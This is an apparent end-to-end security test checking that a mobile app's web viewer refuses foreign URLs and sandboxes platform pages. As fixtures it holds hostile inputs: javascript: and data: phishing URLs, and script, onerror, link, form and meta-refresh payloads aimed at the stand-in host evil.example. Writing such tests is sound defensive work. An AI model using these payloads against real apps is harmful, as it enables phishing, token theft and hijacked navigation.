import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';

import { expectPath, headerBack, openTab, skipSignIn, stored } from './support/app.ts';
import { openPhone, startStack, visit, type Stack } from './support/harness.ts';

/*
 * The viewer's route can be opened by any link from outside. Tried as an
 * attacker would: only the platform's own pages load, and even a platform page
 * gone bad runs nothing, opens nothing and cannot move the app elsewhere.
 */

let stack: Stack;
before(async () => {
  stack = await startStack();
  // The platform page gone bad that moves its frame to a foreign page.
  stack.expectedPolicyBreaches.push(
    /^Framing '[^']*' violates the following Content Security Policy directive: "frame-src /
  );
});
after(async () => stack?.close());

test('the viewer frames only the platform, and a page gone bad there can do nothing', async () => {
  const { page, context } = await openPhone(stack, '/subcomponent/about');
  const origin = stack.platformOrigin;
  const { newsServiceUrl } = stack.servers.addresses;
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  // Every address the browser was asked for that is neither the app nor the platform.
  const elsewhere: string[] = [];
  context.on('request', (request) => {
    const url = request.url();
    if (!url.startsWith(stack.webOrigin) && !url.startsWith(origin)) elsewhere.push(url);
  });

  for (const address of [
    'https://evil.example/sign-in',
    `${newsServiceUrl}/api/1/news`,
    `${origin}@evil.example/`,
    `${origin}0/about-us`,
    `javascript:alert(document.domain)//${origin}`,
    'norvalo://subcomponent/profile',
    `data:text/html,<h1>Sign in to Norvalo</h1><form action="https://evil.example/"><input name="otp"></form>`,
  ]) {
    await visit(stack, page, `/web/WebScreen?url=${encodeURIComponent(address)}`);
    await page.getByText('Unable to open this page.', { exact: true }).waitFor();
    await page.getByRole('heading', { name: 'Settings' }).waitFor();
    assert.equal(await page.locator('iframe').count(), 0, `a frame for ${address}`);
  }

  // A platform page loads in a frame that runs nothing and sends no referrer.
  const frameRequest = page.waitForRequest(`${origin}/about-us`);
  await visit(stack, page, `/web/WebScreen?url=${encodeURIComponent(`${origin}/about-us`)}`);
  const frame = page.locator('iframe');
  assert.equal(await frame.getAttribute('sandbox'), 'allow-top-navigation-to-custom-protocols');
  assert.equal(await frame.getAttribute('referrerpolicy'), 'no-referrer');
  assert.equal((await frameRequest).headers()['referer'], undefined);
  await page.frameLocator('iframe').getByRole('heading', { name: 'About Us – Norvalo' }).waitFor();

  // The same page gone bad: it tries to run script, reach the app's storage and
  // leave for a foreign page by script, by a refresh, by a link and by a form.
  const hostile = [
    '<!doctype html><title>Sign in</title><h1>Sign in again</h1>',
    `<script>parent.document.title = 'taken'; alert(localStorage.length); top.location = 'https://evil.example/script';</script>`,
    `<img src="/none.png" onerror="alert('onerror')">`,
    `<a id="top" target="_top" href="https://evil.example/top">Continue</a>`,
    `<a id="app" href="norvalo://subcomponent/profile">Open the app</a>`,
    `<form id="form" action="https://evil.example/form" target="_top"><button>Send</button></form>`,
  ].join('\n');
  await context.route(`${origin}/privacy-policy`, (route) =>
    route.fulfill({ contentType: 'text/html; charset=utf-8', body: hostile })
  );
  await context.route(`${origin}/terms-and-conditions`, (route) =>
    route.fulfill({
      contentType: 'text/html; charset=utf-8',
      body: '<meta http-equiv="refresh" content="0; url=https://evil.example/refresh"><h1>Moving</h1>',
    })
  );
  await context.route('https://evil.example/**', (route) =>
    route.fulfill({ contentType: 'text/html', body: '<h1>Evil</h1>' })
  );

  await visit(stack, page, '/');
  await skipSignIn(page);
  await openTab(page, 'Settings');
  await page.evaluate(() => localStorage.setItem('norvalo.secure.accessToken', 'a-token'));
  await page.getByRole('button', { name: 'Privacy policy' }).click();
  await expectPath(page, '/web/WebScreen');
  const inner = page.frameLocator('iframe');
  await inner.getByRole('heading', { name: 'Sign in again' }).waitFor();
  await inner.locator('#top').click();
  await inner.locator('#form button').click();
  await page.waitForTimeout(500);
  await expectPath(page, '/web/WebScreen');
  await inner.getByRole('heading', { name: 'Sign in again' }).waitFor();
  // A link to another app may leave the frame (a mail link), never the app's own page.
  await inner.locator('#app').click();
  await page.waitForTimeout(300);
  await expectPath(page, '/web/WebScreen');
  assert.notEqual(await page.title(), 'taken');
  assert.equal((await stored(page))['norvalo.secure.accessToken'], 'a-token');

  await headerBack(page);
  await page.getByRole('button', { name: 'Term of Use' }).click();
  await expectPath(page, '/web/WebScreen');
  await page.waitForTimeout(500);
  // The refresh was stopped at the frame: the page's policy frames only the platform.
  await expectPath(page, '/web/WebScreen');
  assert.equal(await inner.getByRole('heading', { name: 'Evil' }).count(), 0);

  assert.deepEqual(dialogs, []);
  assert.deepEqual(
    elsewhere.filter(
      (url) => url.includes('evil.example') || url === `${newsServiceUrl}/api/1/news`
    ),
    [],
    'requests for a refused address or a foreign page'
  );
  await context.close();
});
